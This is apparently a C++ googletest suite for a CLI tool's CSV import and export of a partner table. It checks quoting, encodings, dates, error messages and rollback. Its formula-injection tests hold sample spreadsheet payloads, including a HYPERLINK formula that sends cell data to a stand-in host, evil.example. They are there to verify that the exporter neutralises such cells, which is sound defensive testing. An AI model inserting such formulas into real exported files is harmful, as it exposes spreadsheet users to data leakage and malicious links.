#include "CliRun.h"

#include "store/csv/PartnerCsv.h"
#include "store/history/CheckHistory.h"
#include "store/table/PartnerTable.h"
#include "store/table/TableFile.h"
#include "support/QtPrinters.h"
#include "support/TableSql.h"
#include "support/TestFolder.h"

#include <QDir>
#include <QFileInfo>
#include <gtest/gtest.h>

using namespace Quorvane;

using namespace Qt::StringLiterals;

namespace {
const QString kDir = u"--dir"_s;
// Without a column list the ten values bind in the table's own order: Name, URL, ShortCheck,
// LongCheck, ContactName, ContactCompany, Contactemail, ContactPhone, Added, LastFound. A test
// that reorders its values fills the wrong fields. QVariant() stores NULL, which differs from the
// empty text u""_s.
const QString kInsert = u"INSERT INTO Pellora VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?)"_s;

// Every partner as the program sees it: the text of each field, in name order.
QList<QStringList> partners(const QString& folder)
{
    // Reads through the program's own table class, where stored() below uses plain SQL. Comparing
    // texts means that NULL and empty text count as equal, which the round trip needs, because a
    // CSV file writes both as "".
    PartnerTable table(folder);
    table.open();
    QList<QStringList> records;
    for (table.first(); !table.eof(); table.next()) {
        QStringList texts;
        for (const FieldSchema& field : table.fields())
            texts.append(table.fieldByName(field.name).text());
        records.append(texts);
    }
    return records;
}

// Returns one value for each row with that name, so comparing it with a list of one also proves
// that the row exists and is not doubled. The field name is pasted into the statement because SQL
// cannot bind identifiers, so pass only column names from the tests here; the partner name is
// bound and may hold quotes.
QVariantList stored(const QString& folder, const QString& field, const QString& name)
{
    return TableSql::column(folder, u"SELECT %1 FROM Pellora WHERE Name = ?"_s.arg(field), {name});
}

// The table is the one in the given folder, while the file is a path of its own. The round trip
// uses this to import a file that lies in another test folder.
CliRun importInto(const TestFolder& folder, const QString& file)
{
    return CliRun::of({kDir, folder.path(), u"import"_s, file});
}

CliRun exportFrom(const TestFolder& folder, const QString& file)
{
    return CliRun::of({kDir, folder.path(), u"export"_s, file});
}
} // namespace

// Pins the exact bytes: the header and the cells are quoted even when empty, a quote inside a cell
// is doubled, so say "hi" becomes "say ""hi""", and records end with CRLF. ContactCompany holds an
// empty text and LongCheck is NULL, yet both come out as "".
TEST(CliCsv, ExportWritesAQuotedHeaderAndOneRecordPerPartner)
{
    TestFolder folder;
    folder.createTable();
    TableSql::exec(folder.path(), kInsert,
                   {u"Acme"_s, u"acme.example"_s, u"say \"hi\""_s, QVariant(), QVariant(), u""_s,
                    QVariant(), QVariant(), u"2024-05-06"_s, QVariant()});
    ASSERT_EQ(exportFrom(folder, folder.filePath(u"out.csv"_s)).exitCode, 0);
    EXPECT_EQ(folder.readFile(u"out.csv"_s),
              QByteArray("\"Name\",\"URL\",\"ShortCheck\",\"LongCheck\",\"ContactName\","
                         "\"ContactCompany\","
                         "\"Contactemail\",\"ContactPhone\",\"Added\",\"LastFound\"\r\n"
                         "\"Acme\",\"acme.example\",\"say "
                         "\"\"hi\"\"\",\"\",\"\",\"\",\"\",\"\",\"2024-05-06\",\"\"\r\n"));
}

TEST(CliCsv, ExportThenImportKeepsEveryField)
{
    TestFolder source;
    source.createTable();
    // Puts what CSV must quote or double into one record: commas, quotes and a LongCheck of
    // several lines that ends in a line end. The date 2024-02-29 is a real leap day, so the date
    // check on import has to accept it.
    TableSql::exec(source.path(), kInsert,
                   {u"Zeta \"Quoted\", Ltd"_s, u"zeta.example/links?a=1,b=2"_s, u"Link to \"us\""_s,
                    u"<a href=\"http://www.mysite.com/\">\r\n  My, site\r\n</a>\r\n"_s,
                    u"Zoë Müller"_s, u"Ünïcödé GmbH"_s, u"zoe@zeta.example"_s, u"+49 30 1234"_s,
                    u"2024-02-29"_s, u"2025-01-31"_s});
    // The blanks around the ShortCheck must survive, so neither export nor import may trim it. The
    // seven NULL fields cover a partner with only the required columns filled.
    TableSql::exec(source.path(), kInsert,
                   {u"alpha"_s, u"alpha.example"_s, u" padded "_s, QVariant(), QVariant(),
                    QVariant(), QVariant(), QVariant(), QVariant(), QVariant()});
    TableSql::exec(source.path(), kInsert,
                   {u"日本語のサイト"_s, u"jp.example/リンク"_s, u"リンク"_s,
                    u"one line, no ending"_s, u""_s, u""_s, u""_s, u""_s, u"2023-12-31"_s,
                    QVariant()});
    // The LongCheck mixes LF LF, a lone CR and two CRLF pairs. It comes back equal only if line
    // ends inside a quoted cell are left as they are, not unified to one kind.
    TableSql::exec(source.path(), kInsert,
                   {u"mixed"_s, u"mixed.example"_s, u"m"_s, u"a\n\nb\rc\r\n\r\n"_s, u"x"_s,
                    QVariant(), QVariant(), QVariant(), QVariant(), u"2000-01-01"_s});
    const QString file = source.filePath(u"partners.csv"_s);
    const CliRun exported = exportFrom(source, file);
    ASSERT_EQ(exported.exitCode, 0) << exported.err.toStdString();

    TestFolder copy;
    // The target table is made by the tool's own init command, so the import is also shown to work
    // on a table that a user would have.
    ASSERT_EQ(CliRun::of({kDir, copy.path(), u"init"_s}).exitCode, 0);
    const CliRun imported = importInto(copy, file);
    ASSERT_EQ(imported.exitCode, 0) << imported.err.toStdString();
    EXPECT_EQ(imported.out, QByteArray("Imported 4 partners\n"));

    const QList<QStringList> original = partners(source.path());
    // Guards the comparison that follows: two empty lists would be equal too and prove nothing.
    ASSERT_EQ(original.size(), 4);
    EXPECT_EQ(partners(copy.path()), original);
    // Dates stay dates and an empty date stays empty rather than becoming text.
    EXPECT_EQ(stored(copy.path(), u"Added"_s, u"日本語のサイト"_s), QVariantList{u"2023-12-31"_s});
    // value(0) of an empty list is null as well, so this line relies on the Added check before it
    // to show that the row is there.
    EXPECT_TRUE(stored(copy.path(), u"LastFound"_s, u"日本語のサイト"_s).value(0).isNull());

    const QString again = copy.filePath(u"again.csv"_s);
    ASSERT_EQ(exportFrom(copy, again).exitCode, 0);
    // Comparing bytes, not values, also covers the order of the records and the quoting. A field
    // changed on import in a way that the text comparison hides, but the export shows, would fail
    // here.
    EXPECT_EQ(copy.readFile(u"again.csv"_s), source.readFile(u"partners.csv"_s));
}

TEST(CliCsv, ImportReadsAHandWrittenFile)
{
    TestFolder folder;
    folder.createTable();
    // Columns in another order and only some of them, mixed line ends, no final line end.
    folder.writeFile(u"in.csv"_s,
                     "URL,Name,LongCheck,ShortCheck,LastFound\r\n"
                     "b.example,Bravo,\"line 1\r\n\"\"two\"\", three\r\n\",short b,2024-12-24\n"
                     "a.example/x,Ärger,,\"a, \"\"quoted\"\"\",\r\n"
                     "c.example, spaced ,\"\",c,");
    // The file exercises the lenient side of the parser: columns are matched by header name, CRLF
    // and LF may both end a record, and the last record may stop at the end of the file. Its final
    // comma still opens an empty LastFound cell, which keeps the count at five fields.
    const CliRun run = importInto(folder, folder.filePath(u"in.csv"_s));
    ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
    EXPECT_EQ(run.out, QByteArray("Imported 3 partners\n"));

    EXPECT_EQ(stored(folder.path(), u"URL"_s, u"Bravo"_s), QVariantList{u"b.example"_s});
    // A line end inside quotes belongs to the text, so this record covers three lines of the file
    // and keeps both CRLF pairs, and the doubled quotes around two become single ones.
    EXPECT_EQ(stored(folder.path(), u"LongCheck"_s, u"Bravo"_s),
              QVariantList{u"line 1\r\n\"two\", three\r\n"_s});
    EXPECT_EQ(stored(folder.path(), u"ShortCheck"_s, u"Bravo"_s), QVariantList{u"short b"_s});
    EXPECT_EQ(stored(folder.path(), u"LastFound"_s, u"Bravo"_s), QVariantList{u"2024-12-24"_s});
    EXPECT_EQ(stored(folder.path(), u"ShortCheck"_s, u"Ärger"_s), QVariantList{u"a, \"quoted\""_s});
    // An empty cell in a date column is stored as NULL, and so is ContactName, which the file has
    // no column for. The ShortCheck line before these shows that the row itself exists.
    EXPECT_TRUE(stored(folder.path(), u"LastFound"_s, u"Ärger"_s).value(0).isNull());
    EXPECT_TRUE(stored(folder.path(), u"ContactName"_s, u"Ärger"_s).value(0).isNull());
    // The lookup uses the name with its blanks, so it finds the row only if unquoted cells are not
    // trimmed.
    EXPECT_EQ(stored(folder.path(), u"URL"_s, u" spaced "_s), QVariantList{u"c.example"_s});
}

// A table without partners exports to just such a file, so it has to be a success with a count of
// 0. A file with no header at all is an error instead, as the EmptyFile case below shows.
TEST(CliCsv, AHeaderWithoutRowsAddsNobody)
{
    TestFolder folder;
    folder.createTable();
    folder.writeFile(u"in.csv"_s, "Name,URL,ShortCheck\r\n");
    const CliRun run = importInto(folder, folder.filePath(u"in.csv"_s));
    EXPECT_EQ(run.exitCode, 0);
    EXPECT_EQ(run.out, QByteArray("Imported 0 partners\n"));
    EXPECT_TRUE(partners(folder.path()).isEmpty());
}

// One broken file and the complaint expected for it. The members are filled by position in the
// list of cases, and a case that needs no options leaves the last one out, which makes it an empty
// list.
struct BadFile {
    const char* name;
    QByteArray csv;
    int line;            // the line the error names
    QByteArray says;     // part of the reason
    QStringList options; // given to import before the file

    // Without this, a failing case would be printed as the raw bytes of the struct; googletest
    // finds the friend through the argument's type.
    friend void PrintTo(const BadFile& file, std::ostream* os) { *os << file.name; }
};

const QByteArray kHeader = "Name,URL,ShortCheck,LongCheck,Added\r\n";
const QByteArray kFieldList = "Name, URL, ShortCheck, LongCheck, ContactName, ContactCompany, "
                              "Contactemail, ContactPhone, Added, LastFound, MyPage";
// A valid row placed before a broken one. It moves the error one line down, and it would end up in
// the table if the import kept rows that it read before the failure.
const QByteArray kGood = "good,good.example,g,,2024-01-01\r\n";

class CliImportBadFile : public ::testing::TestWithParam<BadFile>
{ };

TEST_P(CliImportBadFile, NamesTheLineAndAddsNobody)
{
    TestFolder folder;
    folder.createTable();
    // Gives the table something to lose, and gives the --update cases a partner that their earlier
    // rows can change before a later row fails.
    TableSql::addPartner(folder.path(), u"Existing"_s);
    folder.writeFile(u"bad.csv"_s, GetParam().csv);
    // Taken after the setup and before the run, so the comparison at the end sees only what the
    // import did to the file.
    const QByteArray before = folder.readFile(TableFile::fileName());

    const CliRun run = CliRun::in(folder.path(),
                                  QStringList{u"import"_s} + GetParam().options
                                          + QStringList{folder.filePath(u"bad.csv"_s)});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_TRUE(run.out.isEmpty()) << run.out.toStdString();
    const QByteArray line = "line " + QByteArray::number(GetParam().line) + ':';
    EXPECT_TRUE(run.err.contains(line))
            << "expected " << line.toStdString() << " in " << run.err.toStdString();
    EXPECT_TRUE(run.err.contains(GetParam().says)) << run.err.toStdString();
    // The CSV library's own words are not the user's.
    EXPECT_FALSE(run.err.contains("strict")) << run.err.toStdString();
    EXPECT_FALSE(run.err.contains("error parsing")) << run.err.toStdString();
    // One line end means one line of error text, so a second message or a text spread over lines
    // fails the case.
    EXPECT_EQ(run.err.count('\n'), 1) << run.err.toStdString();
    EXPECT_EQ(folder.readFile(TableFile::fileName()), before);
    EXPECT_EQ(TableSql::namesInStoredOrder(folder.path()), QStringList{u"Existing"_s});
}

INSTANTIATE_TEST_SUITE_P(
        Cases, CliImportBadFile,
        ::testing::Values(
                BadFile{"EmptyFile", "", 1, "header"},
                BadFile{"MissingName", kHeader + kGood + ",b.example,b,,\r\n", 3, "Name"},
                BadFile{"MissingUrl", kHeader + "a,,a,,\r\n", 2, "URL"},
                BadFile{"MissingUrlWithLfLineEnds", "Name,URL,ShortCheck\n\na,a.example,a\nb,,b\n",
                        4, "URL"},
                BadFile{"MissingUrlWithCrLineEnds", "Name,URL,ShortCheck\ra,a.example,a\rb,,b\r", 3,
                        "URL"},
                // The second record runs over two lines, so the third starts on line 5.
                BadFile{"MissingShortCheck",
                        kHeader + kGood + "b,b.example,b,\"one\r\ntwo\",\r\n"
                                + "c,c.example,,,\r\n",
                        5, "ShortCheck"},
                // A refusal for the columns lists those the table has.
                BadFile{"MissingRequiredColumn", "Name,ShortCheck\r\na,a\r\n", 1,
                        "the column URL is missing; the columns are " + kFieldList},
                BadFile{"UnknownColumnWithStrict",
                        "Name,URL,ShortCheck,Colour\r\na,a.example,a,red\r\n",
                        1,
                        "Colour",
                        {u"--strict"_s}},
                BadFile{"UnknownColumnsWithStrictAreListedAll",
                        "Name,URL,Domain Authority,ShortCheck,Notes\r\na,a.example,50,a,n\r\n",
                        1,
                        "the table has no columns 'Domain Authority', 'Notes'; its columns are "
                                + kFieldList,
                        {u"--strict"_s}},
                BadFile{"TextUnderAColumnWithoutANameWithStrict",
                        "Name,,URL,ShortCheck\r\na,,a.example,a\r\nb,why,b.example,b\r\n",
                        3,
                        "text in column 2, which has no name in the header row",
                        {u"--strict"_s}},
                BadFile{"DuplicateColumn", "Name,URL,ShortCheck,Name\r\na,a.example,a,b\r\n", 1,
                        "Name"},
                BadFile{"DuplicateColumnInAnotherCase",
                        "Name,URL,ShortCheck, name\r\na,a.example,a,b\r\n", 1,
                        "two columns stand for the field Name; the columns are " + kFieldList},
                BadFile{"ImpossibleDate", kHeader + kGood + "b,b.example,b,,2023-02-29\r\n", 3,
                        "2023-02-29"},
                // Two files joined into one: the second one's byte-order mark opens a line. The
                // table would keep the value without it, so it is refused.
                BadFile{"AByteOrderMarkOpensACell",
                        kHeader + kGood + "\xEF\xBB\xBFName,URL,ShortCheck,LongCheck,Added\r\n", 3,
                        "column 1 (Name) begins with a byte-order mark (U+FEFF), as when two files "
                        "are joined into one"},
                BadFile{"AByteOrderMarkAloneInACell", kHeader + "a,\xEF\xBB\xBF,a,,\r\n", 2,
                        "column 2 (URL) begins with a byte-order mark"},
                // Dates that say more than a day, or a day that depends on where they were
                // written, are refused; the reason says how to write them.
                BadFile{"DateWithWordsAfterIt", kHeader + "a,a.example,a,,2026-12-14 garbage\r\n",
                        2,
                        "'2026-12-14 garbage' in column Added is not a date; write dates as "
                        "YYYY-MM-DD"},
                BadFile{"DateWithALetterAfterIt", kHeader + "a,a.example,a,,2026-12-14x\r\n", 2,
                        "'2026-12-14x' in column Added is not a date"},
                BadFile{"MonthOrDayFirst", kHeader + "a,a.example,a,,12/14/26\r\n", 2,
                        "'12/14/26' in column Added could be month/day or day/month; write dates "
                        "as YYYY-MM-DD (in a spreadsheet: Format Cells, Date, 1999-12-31, before "
                        "saving)"},
                BadFile{"DayOrMonthFirstWithAFullYear", kHeader + "a,a.example,a,,11/12/2026\r\n",
                        2, "could be month/day or day/month"},
                // A file saved as UTF-16 is named so.
                BadFile{"Utf16LittleEndian", QByteArrayLiteral("\xFF\xFEN\0a\0m\0e\0\r\0\n\0"), 1,
                        "line 1: the file is UTF-16 (little-endian), not UTF-8; save it as \"CSV "
                        "UTF-8\""},
                BadFile{"Utf16BigEndian", QByteArrayLiteral("\xFE\xFF\0N\0a\0m\0e\0\r\0\n"), 1,
                        "the file is UTF-16 (big-endian)"},
                BadFile{"DateWithADayTooMany", kHeader + "a,a.example,a,,31.11.2026\r\n", 2,
                        "'31.11.2026' in column Added is not a date"},
                // A value longer than its field is refused with where it is, its length and
                // the field's size.
                BadFile{"LongName", kHeader + QByteArray(150, 'n') + ",a.example,a,,\r\n", 2,
                        "line 2: column 1 (Name) holds 150 characters, more than the 100 of its "
                        "field; shorten the text, or import with --cut-long to cut such values"},
                BadFile{"LongShortCheck",
                        kHeader + kGood + "b,b.example," + QByteArray(300, 's') + ",,\r\n", 3,
                        "line 3: column 3 (ShortCheck) holds 300 characters, more than the 255"},
                BadFile{"LongPhoneInALaterColumn",
                        "ContactPhone,Name,URL,ShortCheck\r\n" + QByteArray(51, '1')
                                + ",a,a.example,a\r\n",
                        2, "line 2: column 1 (ContactPhone) holds 51 characters, more than the 32"},
                BadFile{"LongNameOfCharactersOutsideTheBasicPlane",
                        kHeader + QString(u"😀"_s).repeated(101).toUtf8() + ",a.example,a,,\r\n", 2,
                        "column 1 (Name) holds 101 characters, more than the 100"},
                BadFile{"NulByte", kHeader + QByteArray("a,a.example,a\0b,,\r\n", 19), 2,
                        "a NUL byte at column 14; this is not a UTF-8 text file"},
                // With --update too, a bad row leaves every partner as it was.
                BadFile{"UpdateOfAPartnerTheTableLacksWithoutItsColumns",
                        "Name,ContactPhone\r\nExisting,123\r\nNewCo,456\r\n",
                        3,
                        "the table has no partner 'NewCo' to change, and a new partner needs the "
                        "column URL",
                        {u"--update"_s}},
                BadFile{"UpdateThatEmptiesARequiredField",
                        "Name,URL\r\nExisting,changed.example\r\nExisting,\r\n",
                        3,
                        "URL is empty",
                        {u"--update"_s, u"--prune"_s}},
                BadFile{"UpdateWithABadRowAfterTheChanges",
                        "Name,URL,ShortCheck\r\nExisting,changed.example,x\r\nNew,n.example,\r\n",
                        3,
                        "ShortCheck is empty",
                        {u"--update"_s}},
                BadFile{"UpdateWithoutANameColumn",
                        "URL,ShortCheck\r\nchanged.example,x\r\n",
                        1,
                        "the column Name is missing",
                        {u"--update"_s}},
                // Broken quoting and wrong text are named in the user's terms, with the line
                // and, within it, the column.
                BadFile{"TextAfterAClosingQuote", kHeader + kGood + "b,\"b.ex\"ample,b,,\r\n", 3,
                        "text after the closing quote of a quoted field at column 9"},
                BadFile{"BlankAfterAClosingQuote", kHeader + "a,\"a.example\" ,a,,\r\n", 2,
                        "text after the closing quote of a quoted field at column 14"},
                BadFile{"QuoteInsideAnUnquotedField",
                        kHeader + kGood + kGood + "d,d.ex\"ample,d,,\r\n", 4,
                        "a quote (\") at column 7 inside a field that is not in quotes"},
                BadFile{"UnclosedQuoteInTheFirstField",
                        kHeader + kGood + "\"b,b.example,b,,\r\n" + kGood, 3,
                        "a quoted field is not closed"},
                BadFile{"UnclosedQuoteInALaterField",
                        kHeader + kGood + "b,b.example,\"b,,\r\n" + kGood, 3,
                        "a quoted field is not closed"},
                BadFile{"TooFewFields", kHeader + kGood + "b,b.example,b\r\n", 3,
                        "too few fields: 3 fields where the header has 5"},
                BadFile{"TooManyFields", kHeader + "a,a.example,a,,,extra\r\n", 2,
                        "too many fields: 6 fields where the header has 5"},
                BadFile{"Latin1Byte", kHeader + kGood + "b,b.example,caf\xE9,,\r\n", 3,
                        "not valid UTF-8 (byte 0xe9 at column 16)"},
                BadFile{"InvalidUtf8InTheHeader", "Name,URL,Short\xFF\xFE\r\n", 1,
                        "not valid UTF-8 (byte 0xff at column 15)"},
                BadFile{"OverlongUtf8", kHeader + "a,a.example,\xC0\xAF,,\r\n", 2,
                        "not valid UTF-8 (byte 0xc0 at column 13)"},
                BadFile{"CutUtf8SequenceOnTheSecondLineOfAQuotedField",
                        kHeader + "a,a.example,\"one\r\n\xC3(\",,\r\n", 3,
                        "not valid UTF-8 (byte 0xc3 at column 1)"}),
        [](const ::testing::TestParamInfo<BadFile>& instance) {
            return std::string(instance.param.name);
        });

TEST(CliCsv, ImportOfAMissingFileFailsAndLeavesTheTable)
{
    TestFolder folder;
    folder.createTable();
    TableSql::addPartner(folder.path(), u"Existing"_s);
    const QByteArray before = folder.readFile(TableFile::fileName());
    const CliRun run = importInto(folder, folder.filePath(u"absent.csv"_s));
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_TRUE(run.err.contains("absent.csv")) << run.err.toStdString();
    EXPECT_EQ(folder.readFile(TableFile::fileName()), before);
}

// Import reads a valid file here, so the missing table is the one possible reason for the failure.
TEST(CliCsv, ImportAndExportNeedATable)
{
    TestFolder folder;
    folder.writeFile(u"in.csv"_s, "Name,URL,ShortCheck\r\na,a.example,a\r\n");
    const CliRun imported = importInto(folder, folder.filePath(u"in.csv"_s));
    EXPECT_EQ(imported.exitCode, 2);
    EXPECT_TRUE(imported.err.contains("Pellora")) << imported.err.toStdString();
    const CliRun exported = exportFrom(folder, folder.filePath(u"out.csv"_s));
    EXPECT_EQ(exported.exitCode, 2);
    // A failed export must not leave an empty or partial file that could pass for a real one.
    EXPECT_FALSE(QFileInfo::exists(folder.filePath(u"out.csv"_s)));
    // Neither creates the table as a side effect.
    EXPECT_FALSE(QFileInfo::exists(TableFile::path(folder.path())));
}

TEST(CliCsv, ImportExportAndListNameAMissingTableAlike)
{
    TestFolder folder;
    folder.writeFile(u"in.csv"_s, "Name,URL,ShortCheck\r\na,a.example,a\r\n");
    // ... and say how to make it.
    const QByteArray expected = "quorvane-cli: Table Pellora does not exist: "
            + QDir::toNativeSeparators(TableFile::path(folder.path())).toUtf8()
            + " is missing; make it with: quorvane-cli --dir " + folder.path().toUtf8() + " init\n";
    EXPECT_EQ(importInto(folder, folder.filePath(u"in.csv"_s)).err, expected);
    EXPECT_EQ(exportFrom(folder, folder.filePath(u"out.csv"_s)).err, expected);
    EXPECT_EQ(CliRun::of({kDir, folder.path(), u"list"_s}).err, expected);
    EXPECT_EQ(CliRun::of({kDir, folder.path(), u"list"_s, u"--format"_s, u"csv"_s}).err, expected);
}

TEST(CliCsv, ExportToAFolderThatDoesNotExistFails)
{
    TestFolder folder;
    folder.createTable();
    const CliRun run = exportFrom(folder, folder.filePath(u"no/such/folder/out.csv"_s));
    EXPECT_EQ(run.exitCode, 2);
    // The message has to name the target file, so that the user can tell which path was wrong.
    EXPECT_TRUE(run.err.contains("out.csv")) << run.err.toStdString();
}

TEST(CliCsv, AByteOrderMarkAtTheStartIsNotPartOfTheFirstColumnName)
{
    TestFolder folder;
    folder.createTable();
    // Spreadsheet programs put one before UTF-8 text.
    folder.writeFile(u"in.csv"_s,
                     "\xEF\xBB\xBFName,URL,ShortCheck\r\nK\xC3\xB6ln,koeln.example,link\r\n");
    const CliRun run = importInto(folder, folder.filePath(u"in.csv"_s));
    EXPECT_EQ(run.exitCode, 0) << run.err.toStdString();
    // The URL is found by name only if the first header cell was read as plain Name. With the mark
    // left on it, the required column would count as missing and the import would fail.
    EXPECT_EQ(stored(folder.path(), u"URL"_s, u"Köln"_s), QVariantList({u"koeln.example"_s}));
}

// Calls the parser directly, since the subject is what it does with the bytes it is given. The
// literals are split after \xBF because a and b are hex digits, and the compiler would read them
// as part of the escape.
TEST(CliCsv, AFieldThatBeginsWithAZeroWidthNoBreakSpaceKeepsIt)
{
    // U+FEFF at the start of a field, quoted or not, is the field's (only the file's own mark
    // at its very start is not: the import drops that before parsing).
    const QVector<PartnerCsv::Record> records = PartnerCsv::parse("Name,URL\r\n\xEF\xBB\xBF"
                                                                  "a,\"\xEF\xBB\xBF"
                                                                  "b\"\r\n");
    // The header comes back as an ordinary record at index 0, so one data row makes two.
    ASSERT_EQ(records.size(), 2);
    EXPECT_EQ(records.at(0).values, QStringList({u"Name"_s, u"URL"_s}));
    EXPECT_EQ(records.at(1).values, QStringList({u"\uFEFFa"_s, u"\uFEFFb"_s}));
}

namespace {
// A text and the exact bytes of its cell, outer quotes included. The test joins these cells with
// commas as they are, so a case without its quotes cannot match.
struct FormulaCell {
    const char* name;
    QString stored;  // a text as the table holds it
    QByteArray cell; // the cell a CSV file of the tool holds for it

    friend void PrintTo(const FormulaCell& cell, std::ostream* os) { *os << cell.name; }
};

class CsvFormulaCell : public ::testing::TestWithParam<FormulaCell>
{ };

// The text fields of a partner that hold the longest text below, all set to one text.
const QStringList kTextFields
        = {u"Name"_s,           u"URL"_s,         u"ShortCheck"_s, u"LongCheck"_s, u"ContactName"_s,
           u"ContactCompany"_s, u"Contactemail"_s};
} // namespace

// Checks both directions for one text: the export must give the expected cell, and the import must
// take off just what the export put in front. The same text goes into seven fields, so the rule is
// shown not to depend on the column.
TEST_P(CsvFormulaCell, IsWrittenSoThatNoSpreadsheetRunsItAndIsReadBackAsStored)
{
    const FormulaCell& cell = GetParam();
    TestFolder source;
    source.createTable();
    QVariantList values;
    for (int i = 0; i < kTextFields.size(); ++i)
        values.append(cell.stored);
    // The seven question marks must match the length of kTextFields. ContactPhone is left out
    // because it holds 32 characters and the hyperlink case has 46; it stays NULL, as do both
    // dates.
    TableSql::exec(source.path(),
                   u"INSERT INTO Pellora (%1) VALUES (?, ?, ?, ?, ?, ?, ?)"_s.arg(
                           kTextFields.join(u", "_s)),
                   values);
    const QString file = source.filePath(u"out.csv"_s);
    ASSERT_EQ(exportFrom(source, file).exitCode, 0);
    QByteArrayList cells;
    for (int i = 0; i < kTextFields.size(); ++i)
        cells.append(cell.cell);
    // The three empty cells are ContactPhone, Added and LastFound, the columns after the seven
    // text fields.
    const QByteArray line = cells.join(',') + ",\"\",\"\",\"\"\r\n";
    const QByteArray exported = source.readFile(u"out.csv"_s);
    // Only the end is compared, since the header record comes first.
    EXPECT_TRUE(exported.endsWith(line)) << exported.toStdString();
    // list --format csv writes the same.
    EXPECT_EQ(CliRun::in(source.path(), {u"list"_s, u"--format"_s, u"csv"_s}).out, exported);

    TestFolder copy;
    copy.createTable();
    const CliRun imported = importInto(copy, file);
    ASSERT_EQ(imported.exitCode, 0) << imported.err.toStdString();
    EXPECT_EQ(partners(copy.path()), partners(source.path()));
    // The lookup is by the stored text itself, so it also shows that the Name lost its added
    // apostrophe.
    EXPECT_EQ(stored(copy.path(), u"ShortCheck"_s, cell.stored), QVariantList{cell.stored});
    ASSERT_EQ(exportFrom(copy, copy.filePath(u"again.csv"_s)).exitCode, 0);
    // A second export equal to the first shows that apostrophes do not pile up with each trip
    // through a file.
    EXPECT_EQ(copy.readFile(u"again.csv"_s), exported);
}

INSTANTIATE_TEST_SUITE_P(
        LeadingCharacters, CsvFormulaCell,
        ::testing::Values(
                FormulaCell{"EqualsSign", u"=1+1"_s, R"c("'=1+1")c"},
                FormulaCell{"PlusSignBeforeALetter", u"+x"_s, R"c("'+x")c"},
                FormulaCell{"PlusSignAlone", u"+"_s, R"c("'+")c"},
                FormulaCell{"PhoneNumberWithAFormula", u"+49 30 1234+A1"_s,
                            R"c("'+49 30 1234+A1")c"},
                FormulaCell{"MinusSign", u"-5 off"_s, R"c("'-5 off")c"},
                FormulaCell{"AtSign", u"@SUM(A1)"_s, R"c("'@SUM(A1)")c"},
                FormulaCell{"Tab", u"\tindented"_s, "\"'\tindented\""},
                FormulaCell{"CarriageReturn", u"\rreturn"_s, "\"'\rreturn\""},
                FormulaCell{"Hyperlink", u"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"_s,
                            R"c("'=HYPERLINK(""http://evil.example/?""&A1,""click"")")c"},
                // An apostrophe of the text's own before one of those, or before another
                // apostrophe, gets one in front too, so that the import can tell them apart.
                FormulaCell{"ApostropheBeforeAnEqualsSign", u"'=x"_s, R"c("''=x")c"},
                FormulaCell{"TwoApostrophes", u"''"_s, R"c("'''")c"},
                FormulaCell{"ApostropheBeforeAnApostropheAndAMinus", u"''-"_s, R"c("'''-")c"},
                // Digits with a phone number's signs run nothing, and are written as typed.
                FormulaCell{"PhoneNumber", u"+4930123456"_s, R"c("+4930123456")c"},
                FormulaCell{"PhoneNumberWithBlanks", u"+49 30 1234"_s, R"c("+49 30 1234")c"},
                FormulaCell{"PhoneNumberWithSigns", u"-(030) 123-45/6.7"_s,
                            R"c("-(030) 123-45/6.7")c"},
                // Anything else is written as it is.
                FormulaCell{"ApostropheAlone", u"'"_s, R"c("'")c"},
                FormulaCell{"ApostropheBeforeALetter", u"'quoted'"_s, R"c("'quoted'")c"},
                FormulaCell{"EqualsSignLater", u"a=b"_s, R"c("a=b")c"},
                FormulaCell{"BlankBeforeAnEqualsSign", u" =x"_s, R"c(" =x")c"},
                FormulaCell{"LineFeedFirst", u"\nline"_s, "\"\nline\""}),
        [](const ::testing::TestParamInfo<FormulaCell>& instance) {
            return std::string(instance.param.name);
        });

TEST(CliCsv, TheHistoryAsCsvProtectsFormulaCellsToo)
{
    TestFolder folder;
    folder.createTable();
    const QString name = u"=HYPERLINK(\"http://evil.example/\",\"click\")"_s;
    TableSql::addPartner(folder.path(), name);
    // The history object is a temporary, gone at the end of this statement and so before the tool
    // is started. Both the name and the reason begin with a character that needs the apostrophe,
    // which covers two columns of the record.
    CheckHistory(folder.path(), CheckHistory::Mode::Write)
            .record({HistoryEntry{name,
                                  QDateTime::currentDateTimeUtc(),
                                  StatusCode::MinimumMissing,
                                  std::nullopt,
                                  u"-1 HTTP 500"_s,
                                  {}}});
    const CliRun run = CliRun::in(folder.path(), {u"history"_s, u"--format"_s, u"csv"_s});
    ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
    const QList<QByteArray> lines = run.out.split('\n');
    // Stops the test before at(1), which must not be called with an index beyond the list.
    ASSERT_GE(lines.size(), 2);
    EXPECT_TRUE(lines.at(1).startsWith(R"c("'=HYPERLINK(""http://evil.example/"",""click"")",)c"))
            << lines.at(1).toStdString();
    EXPECT_TRUE(lines.at(1).contains(R"c(,"'-1 HTTP 500",)c")) << lines.at(1).toStdString();
}
